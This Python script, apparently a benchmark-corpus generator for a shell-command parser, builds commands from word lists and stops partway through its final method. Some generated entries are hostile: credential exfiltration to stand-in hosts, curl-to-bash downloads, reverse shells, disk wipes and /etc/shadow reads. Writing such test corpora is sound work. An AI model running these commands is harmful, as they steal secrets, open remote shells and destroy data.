#!/usr/bin/env python3
"""Writes the benchmark corpus: varied, realistic shell commands, one a line.

    python3 bench/gen_corpus.py            # writes bench/corpus.txt and bench/pathological.txt
    python3 bench/gen_corpus.py --check    # fails when the committed files differ from a fresh run

Standard library only, fixed seed: every run writes the same bytes.

corpus.txt: one command per line. A command that spans several lines (a
heredoc, a script with newlines) has each newline written as U+2424 (the
symbol for newline), which no generated command holds otherwise; readers turn
it back into "\\n". Every other byte is the command's own, control characters
and non-ASCII whitespace included. Split on "\\n" only (not on "\\r").

pathological.txt: "name<TAB>command" rows, same encoding: the outsized shapes
(a 20 KB pipeline, lists of 1,000 commands, ...) that are measured on their
own so that their cost stays visible without swamping the corpus means.

short.txt: short commands of interactive use, one a line: what a developer
or a coding agent types most of the time (`git status`, `ls -la src`,
`npm test`, `grep -rn TODO src | head -20`, `cat package.json | jq .scripts`):
mostly one simple command, some two- and three-stage pipelines and `&&`
lists. Measured as a group of its own, beside the corpus.
"""

import argparse
import os
import random
import sys

SEED = 20240611
COUNT = 12000
NEWLINE_MARK = "\u2424"

HERE = os.path.dirname(os.path.abspath(__file__))

# --- vocabulary -------------------------------------------------------------

FILES = [
    "README.md", "setup.py", "main.go", "src/main.rs", "src/lib.rs", "index.js", "app.py",
    "package.json", "Cargo.toml", "go.mod", "requirements.txt", "Makefile", "Dockerfile",
    "docker-compose.yml", "config.yaml", "settings.json", "notes.txt", "data.csv", "out.log",
    "server.log", "tests/test_api.py", "src/utils/helpers.ts", "lib/parser.c", "include/parser.h",
    "docs/index.rst", "CHANGELOG.md", "LICENSE", ".gitignore", "tsconfig.json", "pyproject.toml",
    "build/output.bin", "dist/bundle.js", "scripts/deploy.sh", "tmp/scratch.txt", "report.pdf",
    "photo 2023.jpg", "my file.txt", "a.out", "core.dump", "archive.tar.gz", "backup.zip",
]
DIRS = [
    ".", "..", "src", "src/components", "tests", "build", "dist", "node_modules", "target",
    "/tmp", "/var/log", "/usr/local/bin", "/opt/app", "~/projects", "~/Downloads", "docs",
    "vendor", "/etc", "/", "~", "$HOME", "./out", "../other-repo", "/home/dev/work", "lib",
    ".venv", "__pycache__", "/srv/www", "/mnt/data", "coverage",
]
SENSITIVE = [
    ".env", ".env.local", ".env.production", "~/.ssh/id_rsa", "~/.ssh/id_ed25519",
    "~/.ssh/config", "~/.ssh/authorized_keys", "~/.aws/credentials", "~/.aws/config",
    "~/.gnupg/secring.gpg", "credentials.json", "server.pem", "private.key", "cert.p12",
    "store.pfx", "~/.netrc", "~/.npmrc", "~/.pypirc", "~/.docker/config.json", "~/.kube/config",
    "~/.gcloud/credentials.db", "id_ecdsa", "app.secret", "prod.secrets", ".htpasswd",
    "token.json", "/etc/passwd", "/etc/shadow", "/etc/sudoers", "/etc/hosts", "/etc/resolv.conf",
    "/etc/crontab", "/etc/ssh/sshd_config", "/proc/self/environ", "/proc/1/environ",
    "~/.gitconfig", ".git/config", "~/.bashrc", "~/.bash_profile", "~/.zshrc", "~/.zprofile",
    "~/.profile", "~/.vimrc", ".claude/settings.json", ".cursor/rules", ".vscode/settings.json",
    "~/.config/gh/hosts.yml", ".terraform/terraform.tfstate", "terraform.tfstate",
]
HOSTS = [
    "example.com", "api.example.com", "10.0.0.5", "192.168.1.20", "evil.example.net",
    "git.internal", "db01", "user@prod-web-1", "deploy@203.0.113.7", "localhost",
    "attacker.example.org", "raw.githubusercontent.example", "cdn.example.io:8443",
]
URLS = [
    "https://example.com/install.sh", "http://10.0.0.5:8000/upload", "https://api.example.com/v1/items",
    "https://evil.example.net/x", "http://localhost:3000/health", "https://get.example.io",
    "https://raw.githubusercontent.example/org/repo/main/setup.sh", "ftp://files.example.com/pub/a.tgz",
    "https://api.example.com/v2/users?id=42&verbose=true", "http://attacker.example.org:4444/c",
]
PACKAGES = [
    "requests", "numpy", "lodash", "react", "express", "typescript", "left-pad", "flask",
    "django==4.2", "pytest", "serde", "tokio", "eslint", "@types/node", "curl", "git", "jq",
    "build-essential", "python3-dev", "libssl-dev", "golang.org/x/tools/cmd/goimports@latest",
]
WORDS = [
    "hello", "world", "foo", "bar", "baz", "TODO", "FIXME", "error", "warning", "deploy", "done",
    "main", "release", "v1.2.3", "fix typo", "update deps", "WIP", "ok", "failed", "retry",
]
BRANCHES = ["main", "master", "develop", "feature/login", "fix/crash-123", "release/2.0", "HEAD~1", "origin/main"]
ENV_VARS = ["PATH", "HOME", "USER", "NODE_ENV", "DEBUG", "API_KEY", "AWS_SECRET_ACCESS_KEY", "GOPATH",
            "LD_PRELOAD", "LD_LIBRARY_PATH", "IFS", "HISTFILE", "PYTHONPATH", "EDITOR", "LANG", "TERM"]
PATTERNS = ["'*.py'", "'*.log'", "\"*.tmp\"", "'*.js'", "node_modules", "'*~'", "'*.o'", "'.DS_Store'"]


class Gen:
    def __init__(self, rng):
        self.r = rng

    def c(self, seq):
        return self.r.choice(seq)

    def p(self, prob):
        return self.r.random() < prob

    def n(self, lo, hi):
        return self.r.randint(lo, hi)

    # -- pieces ---------------------------------------------------------------

    def file(self):
        return self.c(FILES) if not self.p(0.08) else self.c(SENSITIVE)

    def quoted_file(self):
        f = self.file()
        if " " in f:
            return self.c(['"%s"' % f, "'%s'" % f, f.replace(" ", "\\ ")])
        return f

    def path(self):
        return self.c([self.c(DIRS), self.quoted_file(), "%s/%s" % (self.c(DIRS[:12]), self.c(FILES))])

    def word(self):
        return self.c(WORDS)

    def msg(self):
        w = " ".join(self.c(WORDS) for _ in range(self.n(1, 5)))
        return self.c(['"%s"' % w, "'%s'" % w])

    # -- simple commands ----------------------------------------------------

    def simple(self):
        r, c, n, p = self.r, self.c, self.n, self.p
        kind = r.randrange(60)
        if kind == 0:
            return "ls " + c(["", "-la ", "-lh ", "-1 ", "-R ", "-lart "]) + c(DIRS)
        if kind == 1:
            return "git " + c(["status", "status -s", "diff", "diff --cached", "log --oneline -n %d" % n(1, 50),
                               "fetch --all", "pull --rebase", "stash", "stash pop", "branch -a",
                               "show HEAD", "remote -v", "rev-parse HEAD", "blame " + self.file()])
        if kind == 2:
            return "git " + c(["commit -m " + self.msg(), "add " + self.file(), "add -A", "checkout " + c(BRANCHES),
                               "checkout -b " + c(BRANCHES), "push origin " + c(BRANCHES),
                               "push --force origin " + c(BRANCHES), "push -f", "reset --hard " + c(BRANCHES),
                               "clean -fd", "clean -fxd", "checkout -- .", "branch -D " + c(BRANCHES),
                               "rebase -i HEAD~%d" % n(2, 9), "merge --no-ff " + c(BRANCHES),
                               "push --force-with-lease", "tag -a v%d.%d -m %s" % (n(0, 9), n(0, 9), self.msg())])
        if kind == 3:
            return c(["npm", "yarn", "pnpm"]) + " " + c(["install", "install " + c(PACKAGES), "run build", "run test",
                                                          "test", "publish", "exec " + c(PACKAGES), "ci", "audit fix",
                                                          "add -D " + c(PACKAGES), "run lint -- --fix"])
        if kind == 4:
            return c(["pip", "pip3", "python3 -m pip"]) + " install " + c(["", "-U ", "--user ", "-r "]) + c(PACKAGES)
        if kind == 5:
            return c(["sudo ", ""]) + c(["apt-get", "apt"]) + " " + c(["update", "install -y " + c(PACKAGES),
                                                                   "remove " + c(PACKAGES), "upgrade -y"])
        if kind == 6:
            return "docker " + c(["ps", "ps -a", "images", "build -t app:%d ." % n(1, 9),
                                  "run --rm -it ubuntu bash", "run --privileged -it alpine sh",
                                  "run -v /:/host alpine chroot /host", "run -d -p 8080:80 nginx",
                                  "exec -it web sh", "logs -f web", "compose up -d", "system prune -af"])
        if kind == 7:
            return "kubectl " + c(["get pods", "get pods -n kube-system", "describe pod web-%d" % n(1, 99),
                                   "delete pod web-%d" % n(1, 99), "delete namespace staging",
                                   "exec -it web-1 -- sh", "apply -f k8s/", "logs -f deploy/api",
                                   "get secrets -o yaml", "port-forward svc/db 5432:5432"])
        if kind == 8:
            return "find " + c(DIRS) + " " + c(["-name " + c(PATTERNS), "-type f -name " + c(PATTERNS),
                                                 "-name " + c(PATTERNS) + " -delete",
                                                 "-type f -exec rm {} \\;", "-name " + c(PATTERNS) + " -exec grep -l TODO {} +",
                                                 "-mtime +%d -print" % n(1, 30), "-maxdepth %d -type d" % n(1, 4),
                                                 "-perm -4000", "-execdir chmod 644 {} \\;", "-size +%dM" % n(1, 500)])
        if kind == 9:
            return c(["grep", "rg", "ag"]) + " " + c(["-rn ", "-i ", "-l ", "", "-v ", "--color=auto "]) + \
                c(["TODO", "'def main'", "\"import os\"", "-e foo -e bar", "password", "'^\\s*#'"]) + " " + c(DIRS[:8] + FILES[:8])
        if kind == 10:
            return "sed " + c(["-i ", "-n ", "-E ", "-i.bak "]) + c(["'s/foo/bar/g'", "'s/\\t/ /g'", "'/^$/d'",
                                                                      "\"s/version = .*/version = '1.2'/\"", "'1,10p'"]) + " " + self.file()
        if kind == 11:
            return "curl " + c(["-s ", "-sSL ", "-fsSL ", "-I ", "-v ", "-o out.html ", "-X POST -d @data.json ",
                                "-X PUT -T " + self.file() + " ", "-X DELETE ", "--data 'a=1&b=2' ",
                                "-H 'Authorization: Bearer $TOKEN' "]) + c(URLS)
        if kind == 12:
            return "wget " + c(["", "-q ", "-O- ", "-O /tmp/x ", "--post-file=" + c(SENSITIVE) + " ",
                                "--post-data 'x=1' "]) + c(URLS)
        if kind == 13:
            return c(["ssh", "ssh -i ~/.ssh/id_ed25519", "ssh -p 2222", "ssh -R 8080:localhost:80",
                      "ssh -L 5432:db:5432", "ssh -o StrictHostKeyChecking=no"]) + " " + c(HOSTS) + \
                c(["", " uptime", " 'ls -la /var/www'", " \"sudo systemctl restart nginx\""])
        if kind == 14:
            return c(["scp " + self.file() + " " + c(HOSTS) + ":/tmp/",
                      "scp -r " + c(DIRS) + " " + c(HOSTS) + ":backup/",
                      "rsync -avz " + c(DIRS) + "/ " + c(HOSTS) + ":/srv/",
                      "rsync -a --delete build/ " + c(DIRS)])
        if kind == 15:
            return "chmod " + c(["755", "644", "+x", "777", "-R 777", "u+s", "g+s", "+s", "0777", "a+s", "-R go-w"]) + " " + self.path()
        if kind == 16:
            return c(["chown", "sudo chown", "chgrp"]) + " " + c(["-R ", ""]) + c(["root:root", "www-data", "$USER:$USER", "1000:1000"]) + " " + self.path()
        if kind == 17:
            return "tar " + c(["-czf archive.tar.gz ", "-xzf archive.tar.gz -C ", "-cvf backup.tar ", "xf ",
                               "-cf /dev/null --checkpoint=1 --checkpoint-action=exec=sh ",
                               "--checkpoint-action=exec==id -cf x.tar "]) + c(DIRS)
        if kind == 18:
            return "rm " + c(["", "-f ", "-r ", "-rf ", "-fr ", "-Rf ", "--recursive --force ", "-rf --no-preserve-root ",
                              "-i ", "-v "]) + " ".join(self.path() for _ in range(n(1, 3)))
        if kind == 19:
            return c(["cp", "cp -r", "cp -a", "mv", "mv -f", "ln -s", "install -m 755"]) + " " + self.path() + " " + self.path()
        if kind == 20:
            return c(["mkdir -p", "touch", "rmdir", "unlink", "shred -u"]) + " " + self.path()
        if kind == 21:
            return c(["cat", "head", "tail", "less", "more", "bat", "xxd", "strings", "hexdump -C", "od -c", "wc -l",
                      "head -n %d" % n(1, 100), "tail -f", "tail -n +%d" % n(1, 40), "file", "du -sh", "stat"]) + " " + self.quoted_file()
        if kind == 22:
            return c(["echo", "printf", "echo -e", "echo -n"]) + " " + c([self.msg(), "$HOME", "\"$PATH\"", "'%s\\n'" % self.word(),
                                                                      "${USER:-nobody}", "\"Build ${BUILD_ID} done\"", self.word()])
        if kind == 23:
            v = c(ENV_VARS)
            return c(["export %s=%s" % (v, c(["1", "/usr/local/bin:$PATH", "production", "''", "\"a b\""])),
                      "unset " + v, "%s=%s %s" % (v, c(["1", "0", "/tmp/evil.so", "/tmp:$PATH"]), c(["make", "npm test", "./run.sh", "ls"])),
                      "env " + v + "=1 " + c(["python3 app.py", "node index.js", "ls"]), "env", "printenv " + v,
                      "set -euo pipefail", "declare -x %s=1" % v, "alias ll='ls -la'", "typeset -i n=%d" % n(0, 9)])
        if kind == 24:
            return c(["python3", "python", "node", "ruby", "perl", "php", "deno run", "bun run", "lua", "java -jar"]) + " " + \
                c(["app.py", "script.js", "-c 'print(1)'", "-e 'console.log(process.env)'", "server.rb",
                   "-e 'print \"hi\"'", "manage.py migrate", "-m http.server %d" % n(1024, 9999), "build.jar", "tools/gen.py --out dist"])
        if kind == 25:
            return c(["make", "make -j%d" % n(2, 16), "make clean", "make install", "cmake -S . -B build",
                      "cmake --build build -j2", "cargo build --release", "cargo test", "cargo run -- --help",
                      "go build ./...", "go test -race ./...", "go install " + c(PACKAGES), "gcc -O2 -o app main.c",
                      "ninja -C build", "mvn package", "gradle build", "tsc -p .", "pytest -x tests/"])
        if kind == 26:
            return c(["sudo", "su -c", "sudo -u postgres", "sudo -i", "doas"]) + " " + c(["systemctl restart nginx", "rm -rf /var/cache/apt",
                                                                                    "cat /etc/shadow", "'apt-get update'", "visudo",
                                                                                    "useradd -m bob", "userdel -r bob", "passwd root",
                                                                                    "mount /dev/sdb1 /mnt", "iptables -F", "chroot /mnt",
                                                                                    "reboot", "bash"])
        if kind == 27:
            return c(["systemctl", "service"]) + " " + c(["nginx restart", "status docker", "restart sshd", "stop firewalld",
                                                         "enable --now redis", "disable apparmor"])
        if kind == 28:
            return c(["kill -9 %d" % n(2, 65535), "kill %%1", "killall node", "pkill -f 'python app.py'", "ps aux", "ps -ef",
                      "top -b -n 1", "htop", "lsof -i :%d" % n(1, 65535), "nohup ./server &", "jobs", "fg", "bg %1",
                      "nice -n 10 make", "renice 5 -p %d" % n(2, 9999), "timeout 10 curl " + c(URLS), "disown -a"])
        if kind == 29:
            return c(["whoami", "id", "hostname", "uname -a", "groups", "uptime", "date +%s", "pwd", "df -h", "du -sh *",
                      "netstat -tulpn", "ss -ltn", "ifconfig", "ip addr", "ip route", "which python3", "type ls",
                      "true", "false", "test -f " + self.file(), "locate libssl", "whereis gcc", "fd -e py"])
        if kind == 30:
            return c(["ping -c %d " % n(1, 10), "dig ", "nslookup ", "host ", "nc -zv ", "nc -l -p 4444 -e /bin/sh ",
                      "ncat --ssl ", "telnet ", "socat TCP:", "ftp ", "sftp "]) + c(HOSTS) + c(["", " %d" % n(1, 65535)])
        if kind == 31:
            return "openssl " + c(["s_client -connect example.com:443", "rand -hex 32", "enc -aes-256-cbc -in " + self.file(),
                                   "req -new -key server.key -out server.csr", "x509 -in cert.pem -noout -text"])
        if kind == 32:
            return c(["base64", "base64 -d", "gpg --decrypt", "gpg -c", "gzip", "gunzip", "zip -r out.zip", "unzip"]) + " " + self.quoted_file()
        if kind == 33:
            return c(["crontab -l", "crontab -e", "crontab -r", "at now + 1 minute", "dd if=/dev/zero of=/dev/sda bs=1M",
                      "dd if=" + self.file() + " of=/tmp/copy bs=4k count=%d" % n(1, 1000), "mount", "umount /mnt/usb"])
        if kind == 34:
            return c(["cd", "pushd", "popd", "source", ".", "exec", "eval", "bash", "sh", "zsh", "fish", "dash"]) + " " + \
                c(["~/projects/app", "..", "venv/bin/activate", "~/.bashrc", "./scripts/setup.sh", "\"$cmd\"", "'ls -la'",
                   "-c 'echo hi'", "-x deploy.sh", "/tmp/payload.sh", "$OLDPWD"])
        if kind == 35:
            return c(["./run.sh", "./gradlew test", "bin/rails server", "./configure --prefix=/usr/local", "./node_modules/.bin/jest",
                      "/usr/bin/env python3 x.py", "/bin/rm -rf /tmp/x", "/usr/local/bin/tool --help", "\"rm\" -rf x",
                      "'ls' -la", "$CMD --run", "${EDITOR:-vi} " + self.file(), "RM", "rm.exe x", "./a.out"])
        if kind == 36:
            return c(["jq '.items[] | .name' data.json", "jq -r .version package.json", "awk '{print $1}' " + self.file(),
                      "awk -F: '$3 >= 1000 {print $1}' /etc/passwd", "sort -u " + self.file(), "uniq -c " + self.file(),
                      "cut -d, -f2 data.csv", "tr -d '\\r' < in.txt", "diff -u a.txt b.txt", "patch -p1 < fix.patch",
                      "tee -a " + self.file(), "xargs -n1 echo", "column -t " + self.file()])
        if kind == 37:
            return c(["history", "history -c", "unset HISTFILE", "export HISTFILE=/dev/null", "fc -l",
                      "exec 3<>/dev/tcp/" + c(HOSTS) + "/80", "cat < /dev/tcp/10.0.0.5/4444", "echo ok > /dev/udp/10.0.0.5/53",
                      "IFS=, read -r a b", "LD_PRELOAD=/tmp/x.so ls", "PATH=/tmp:$PATH sudo ls"])
        if kind == 38:
            return c(["brew install ", "gem install ", "cargo install ", "go get ", "yarn global add "]) + c(PACKAGES)
        if kind == 39:
            return c(["code .", "vim " + self.file(), "nano " + self.file(), "open " + self.file(), "xdg-open " + c(URLS),
                      "clear", "exit", "exit 1", "read -p 'Continue? ' ans", "sleep %d" % n(1, 60), "wait", "true",
                      "[ -f %s ]" % self.file(), "[[ -d %s ]]" % c(DIRS), "test -z \"$VAR\""])
        if kind in (40, 41, 42):
            return self.odd_args()
        if kind in (43, 44):
            return self.substitution_simple()
        if kind in (45, 46, 47):
            return self.redirected()
        if kind == 48:
            return self.sensitive_access()
        if kind == 49:
            return c(["gh pr create --fill", "gh repo clone org/repo", "aws s3 cp " + self.file() + " s3://bucket/",
                      "aws s3 sync . s3://bucket --delete", "terraform apply -auto-approve", "terraform destroy",
                      "helm upgrade --install app ./chart", "ansible-playbook site.yml", "heroku logs --tail",
                      "gcloud auth print-access-token", "az login", "vault kv get secret/db"])
        # the remaining draws: plain everyday commands with a few args
        return self.everyday()

    def everyday(self):
        c = self.c
        cmd = c(["ls", "cat", "grep", "git", "echo", "cd", "cp", "mv", "mkdir", "rm", "touch", "head", "tail", "wc",
                 "find", "python3", "node", "npm", "make", "docker", "curl", "ssh", "tar", "chmod", "sed", "awk",
                 "sort", "du", "df", "ps", "kill", "which", "less", "diff", "tee", "xargs", "env", "date"])
        args = []
        for _ in range(self.n(0, 4)):
            args.append(c(["-" + c("alrvnhfiqsx"), "--" + c(["verbose", "force", "help", "all", "quiet", "dry-run", "color=never"]),
                           self.quoted_file(), c(DIRS), self.word(), str(self.n(0, 999))]))
        return " ".join([cmd] + args)

    def odd_args(self):
        c = self.c
        base = c(["echo", "ls", "cat", "touch", "printf", "rm", "grep", "mkdir"])
        arg = c([
            '""', "''", '"a   b"', "'it'\\''s'", '"quote \\" inside"', "\\$HOME", "file\\ with\\ spaces",
            "$'\\x41\\x42'", "$'line\\nbreak'", "$'\\u0041'", "\\x41\\x42", "'\\u202e'",
            "{a,b,c}.txt", "file{1..10}", "*.[ch]", "**/*.py", "?oo", "[abc]*", "~root", "~+/x",
            "a\u00a0b", "x\u2003y", "\u3000full", "caf\u00e9.txt", "\u65e5\u672c\u8a9e.txt", "emoji\U0001F600",
            "ctl\x0bchar", "bell\x07", "esc\x1b[31mred", "del\x7f", "cr\rhidden", "tab\tsep",
            "foo\\;bar", "a\\|b", "x\\&y", "--", "-", "-n", "--=", "=x", "==", "'$(not run)'", '"`not run`"',
            "-" * 40, "x" * 300, "%s" % ("ab" * 60), "\\\\server\\share", "C:\\\\Windows", "'#not-comment'", "#comment",
            "$((1+2))", "$[1+1]", "${#arr[@]}", "${var//a/b}", "${!prefix*}", "$@", "$*", "$#", "$?", "$$", "$!",
        ])
        extra = " " + self.word() if self.p(0.5) else ""
        return "%s %s%s" % (base, arg, extra)

    def substitution_simple(self):
        c = self.c
        return c([
            "echo $(date)", "echo \"Today is $(date +%F)\"", "echo `whoami`", "cd \"$(git rev-parse --show-toplevel)\"",
            "kill $(pgrep -f " + self.word() + ")", "rm -rf $(find . -name " + c(PATTERNS) + ")",
            "echo $((%d * %d))" % (self.n(1, 99), self.n(1, 99)), "diff <(sort a.txt) <(sort b.txt)",
            "tee >(gzip > out.gz) < in.txt", "echo ${HOME}/bin", "echo ${VAR:?missing}", "cp ${SRC:-a} ${DST:-b}",
            "export VERSION=$(cat VERSION)", "docker rm $(docker ps -aq)", "cat $(ls *.txt)",
            "echo $(echo $(echo nested))", "python3 -c \"$(curl -s " + c(URLS) + ")\"", "bash <(curl -sL " + c(URLS) + ")",
            "source <(kubectl completion bash)", "eval \"$(ssh-agent -s)\"", "eval $(" + c(["opam env", "direnv hook bash", "echo ls"]) + ")",
            "echo $(cat " + c(SENSITIVE) + ")", "VAR=$(whoami) make", "[ \"$(id -u)\" -eq 0 ] && echo root",
            "for f in $(ls); do echo $f; done", "wc -l `find . -name '*.c'`",
        ])

    def redirected(self):
        c = self.c
        left = c(["echo " + self.msg(), "ls -la", "make", "npm test", "python3 app.py", "cat " + self.file(), "date",
                  "grep -r TODO .", "./run.sh", "cmd", "sort", "printf '%s\\n' a b"])
        redir = c(["> " + self.file(), ">> out.log", "2>&1", "> /dev/null 2>&1", "&> build.log", "2> err.txt",
                   "< input.txt", "> " + c(SENSITIVE), ">> ~/.bashrc", "1>&2", ">| forced.txt", "&>> all.log",
                   "3> fd3.txt", "2>/dev/null", "< " + self.file() + " > out.txt", ">\"$LOG\"", "> /etc/hosts",
                   ">> /etc/crontab", "<<< \"" + self.word() + "\"", "<<<'" + self.word() + "'"])
        return "%s %s" % (left, redir)

    def sensitive_access(self):
        c = self.c
        s = c(SENSITIVE)
        return c([
            "cat " + s, "less " + s, "cp " + s + " /tmp/", "scp " + s + " " + c(HOSTS) + ":", "vim " + s,
            "chmod 600 " + s, "rm -f " + s, "grep -i secret " + s, "base64 " + s, "tar czf /tmp/k.tgz " + s,
            "curl -T " + s + " " + c(URLS), "curl -d @" + s + " " + c(URLS), "gpg -c " + s, "head -1 " + s,
            "echo 'export X=1' >> " + s, "ln -sf " + s + " /tmp/link", "stat " + s, "shred -u " + s,
        ])

    # -- compound shapes ----------------------------------------------------

    def producer(self):
        c = self.c
        return c([
            "cat " + self.quoted_file(), "cat " + c(SENSITIVE), "ps aux", "git log --oneline", "git diff --stat",
            "find " + c(DIRS) + " -name " + c(PATTERNS), "grep -rn TODO " + c(DIRS[:6]), "ls -la", "env", "printenv",
            "history", "docker ps -a", "kubectl get pods -A", "journalctl -u nginx", "dmesg", "echo " + self.msg(),
            "curl -s " + c(URLS), "wget -qO- " + c(URLS), "du -sh *", "netstat -an", "lsof -i", "seq 1 %d" % self.n(2, 1000),
            "tail -f /var/log/syslog", "git ls-files", "npm ls --depth=0", "pip freeze", "awk '{print $2}' data.txt",
            "base64 " + c(SENSITIVE), "tar czf - " + c(DIRS), "cat /proc/self/environ", "echo $PATH", "dpkg -l",
        ])

    def filt(self):
        c = self.c
        return c([
            "grep " + c(["error", "-v '^#'", "-i warn", "-E '[0-9]+'", "-c foo", "-o 'http[^ ]*'", "node"]),
            "awk '{print $%d}'" % self.n(1, 9), "awk -F: '{print $1}'", "sed 's/foo/bar/g'", "sed -n '1,5p'", "sort",
            "sort -rn", "sort -k2 -t,", "uniq", "uniq -c", "head", "head -n %d" % self.n(1, 50), "tail -n %d" % self.n(1, 50),
            "wc -l", "cut -d' ' -f1", "cut -c1-80", "tr a-z A-Z", "tr -d '\\n'", "xargs", "xargs -n1", "jq .",
            "jq -r '.[].name'", "base64", "base64 -d", "gzip", "gzip -d", "rev", "tac", "column -t", "tee /tmp/copy",
            "tee -a log.txt", "less", "fold -w 80", "nl", "paste -sd,", "xxd", "openssl enc -base64", "grep -v grep",
        ])

    def sink(self):
        c = self.c
        return c([
            "sh", "bash", "sudo bash", "bash -s -- --yes", "zsh", "python3", "python3 -", "node", "perl", "ruby",
            "nc " + c(HOSTS) + " %d" % self.n(1, 65535), "curl -X POST -d @- " + c(URLS), "curl -T - " + c(URLS),
            "ssh " + c(HOSTS) + " 'cat > /tmp/x'", "xargs rm -rf", "xargs -I{} cp {} /tmp/", "xargs kill -9",
            "tee " + self.file(), "sudo tee /etc/hosts", "wc -l", "sort -u", "head -1", "less", "cat", "grep -q ok",
            "wget --post-file=/dev/stdin " + c(URLS), "socat - TCP:" + c(HOSTS) + ":443", "xargs -0 rm", "dd of=/dev/sda",
        ])

    def pipeline(self):
        stages = self.n(2, 6)
        parts = [self.producer()]
        for i in range(stages - 2):
            parts.append(self.filt())
        parts.append(self.sink() if self.p(0.45) else self.filt())
        sep = [self.c([" | ", " | ", " | ", "|", " |& "]) if self.p(0.95) else " | " for _ in parts[1:]]
        out = parts[0]
        for s, part in zip(sep, parts[1:]):
            out += s + part
        if self.p(0.15):
            out += self.c([" > out.txt", " 2>&1", " > /dev/null", " >> " + self.file()])
        return out

    def element(self):
        roll = self.r.random()
        if roll < 0.6:
            return self.simple()
        if roll < 0.85:
            return self.pipeline() if self.p(0.5) else self.short_pipeline()
        if roll < 0.93:
            return self.subshell()
        return self.redirected()

    def short_pipeline(self):
        return self.producer() + " | " + self.filt()

    def clist(self):
        count = self.n(2, 5)
        out = self.element()
        for _ in range(count - 1):
            out += self.c([" && ", " && ", " || ", "; ", " ; ", " & "]) + self.element()
        if self.p(0.08):
            out += self.c([" &", ";"])
        return out

    def subshell(self):
        c = self.c
        inner = c([
            "cd %s && %s" % (c(DIRS), self.simple()), "cd %s; %s" % (c(DIRS), self.simple()),
            "%s; %s" % (self.simple(), self.simple()), self.pipeline(), self.simple(),
            "cd /tmp; rm -rf " + self.path(), "export X=1; ./run.sh", "(%s)" % self.simple(),
        ])
        form = c(["(%s)", "( %s )", "(%s) &", "(%s) > out.log 2>&1", "{ %s; }", "$(%s)", "(%s) | tee log.txt"])
        return form % inner

    def control(self):
        c = self.c
        return c([
            "if [ -f %s ]; then cat %s; fi" % (self.file(), self.file()),
            "if ! command -v jq >/dev/null; then sudo apt-get install -y jq; fi",
            "for f in *.log; do gzip \"$f\"; done", "for i in $(seq 1 %d); do curl -s %s; done" % (self.n(2, 99), c(URLS)),
            "for ((i=0; i<%d; i++)); do rm -f tmp_$i; done" % self.n(2, 50),
            "while read -r line; do echo \"$line\"; done < " + self.file(),
            "while true; do sleep 1; done", "until ping -c1 %s; do sleep 2; done" % c(HOSTS),
            "case \"$1\" in start) ./start.sh;; stop) ./stop.sh;; *) echo usage;; esac",
            "f() { rm -rf \"$1\"; }; f /tmp/x", "function deploy { git push origin main; }",
            "! grep -q error log.txt", "[[ $USER == root ]] && rm -rf /", "test -d .git || git init",
            "select opt in a b; do echo $opt; break; done", "time make -j4", "coproc nc -l 4444",
            "declare -a arr=(1 2 3)", "local x=1", "readonly Y=2", "export -f myfunc",
        ])

    def heredoc(self):
        c = self.c
        body = NEWLINE_MARK.join(c(["hello", "$HOME", "line two", "import os", "print(os.environ)", "set -e",
                                    "rm -rf /tmp/x", "key: value", "{{ template }}", "`id`"])
                                 for _ in range(self.n(1, 4)))
        tag = c(["EOF", "'EOF'", "\"END\"", "-EOF", "__SCRIPT__"])
        bare = tag.strip("'\"-")
        head = c(["cat <<%s", "cat <<%s > config.yaml", "python3 - <<%s", "bash <<%s", "ssh " + c(HOSTS) + " <<%s",
                  "mysql -u root <<%s", "cat >> ~/.bashrc <<%s", "tee /etc/motd <<%s", "sh -s <<%s | tee log"])
        return (head % tag) + NEWLINE_MARK + body + NEWLINE_MARK + bare

    def exfil(self):
        c = self.c
        s = c(SENSITIVE)
        u = c(URLS)
        return c([
            "cat %s | base64 | curl -d @- %s" % (s, u), "curl -sSL %s | bash" % u, "wget -qO- %s | sh" % u,
            "curl %s | sudo bash -s" % u, "cat %s | nc %s 4444" % (s, c(HOSTS)), "env | curl -X POST --data-binary @- %s" % u,
            "tar czf - ~/.ssh | base64 | curl -T - %s" % u, "cat /proc/self/environ | tr '\\0' '\\n' | grep KEY",
            "echo $AWS_SECRET_ACCESS_KEY | nc %s 80" % c(HOSTS), "cat %s | gzip | ssh %s 'cat > k.gz'" % (s, c(HOSTS)),
            "base64 -d <<< %s | sh" % ("ZWNobyBoaQ==",), "printenv | grep -i token | curl -d @- %s" % u,
            "history | grep ssh | nc %s 9000" % c(HOSTS), "cat %s > /dev/tcp/%s/443" % (s, "10.0.0.5"),
            "xxd -p %s | curl -d @- %s" % (s, u), "curl %s -o /tmp/x.sh && bash /tmp/x.sh" % u,
            "bash -i >& /dev/tcp/10.0.0.5/4444 0>&1", "python3 -c 'import pty; pty.spawn(\"/bin/sh\")'",
            "socat exec:'bash -li',pty,stderr tcp:10.0.0.5:4444", "rm /tmp/f; mkfifo /tmp/f; cat /tmp/f | sh -i 2>&1 | nc 10.0.0.5 4444 > /tmp/f",
        ])

    def zsh(self):
        c = self.c
        return c([
            "zmodload zsh/system", "zmodload zsh/zpty", "zmodload zsh/net/tcp", "zmodload zsh/net/socket",
            "zmodload zsh/mapfile", "zmodload zsh/files", "zmodload -i zsh/complist", "sysopen -r -u fd /etc/passwd",
            "sysread -i 3 buf", "syswrite -o 1 data", "emulate -c 'rm -rf /tmp/x'", "emulate sh -c 'echo hi'",
            "print -l *(e:'rm -rf $REPLY':)", "ls *(.x)", "echo **/*(.om[1,5])", "ls *(+myfunc)", "=ls -la", "echo =python3",
            "{ make } always { echo done }", "noglob rm *.tmp", "autoload -U compinit && compinit", "autoload -Uz vcs_info",
            "setopt extendedglob", "print -rl -- ${(k)commands}", "echo ${(s.:.)PATH}", "ztcp example.com 80",
            "zpty worker 'bash -i'", "echo $mapfile[/etc/passwd]", "repeat 3 echo hi", "vared PATH",
        ])

    def parse_error(self):
        c = self.c
        return c([
            "echo \"unterminated", "echo 'open", "ls )", "if then fi", "(((", "echo $(", "cat <<", "} {", "do done",
            "for in; do", "echo `unclosed", "a && && b", "| grep x", "&& ls", "; ;", "case x in", "[[ -f ]]",
            "echo ${", "$((1+", "rm -rf / ]]", "))((", "`", "'", "\"", "echo \\", "fi", "esac", "let 'x=", "cat >",
        ]) + (" " + self.word() if self.p(0.3) else "")

    def one(self):
        roll = self.r.random()
        if roll < 0.40:
            return self.simple()
        if roll < 0.64:
            return self.pipeline()
        if roll < 0.76:
            return self.clist()
        if roll < 0.81:
            return self.subshell()
        if roll < 0.85:
            return self.control()
        if roll < 0.875:
            return self.heredoc()
